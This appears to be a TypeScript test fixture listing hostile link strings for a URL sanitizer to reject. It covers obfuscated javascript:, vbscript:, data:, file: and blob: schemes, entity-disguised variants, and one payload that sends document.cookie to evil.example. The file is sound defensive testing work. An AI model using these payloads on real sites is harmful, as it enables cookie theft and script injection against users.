// Links as a hostile server would write them.

/** Links whose scheme, once the browser has parsed them, is javascript, vbscript, data, file or blob. */
export const UNSAFE_LINKS: readonly string[] = [
  'javascript:fetch("https://evil.example/?c="+document.cookie)',
  'JaVaScRiPt:alert(1)',
  '  javascript:alert(1)  ',
  '\u0000javascript:alert(1)',
  '\u001f javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'javascript://%0aalert(1)',
  'vbscript:msgbox(1)',
  'VBScript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'FILE://localhost/etc/passwd',
  'blob:https://www.pku.edu.cn/3f2a9c1e-0000-4000-8000-000000000000',
];

/** Script links behind HTML entities: to the URL parser they have no scheme at all. */
export const DISGUISED_LINKS: readonly string[] = ['&#106;avascript:alert(1)', 'javascript&colon;alert(1)'];
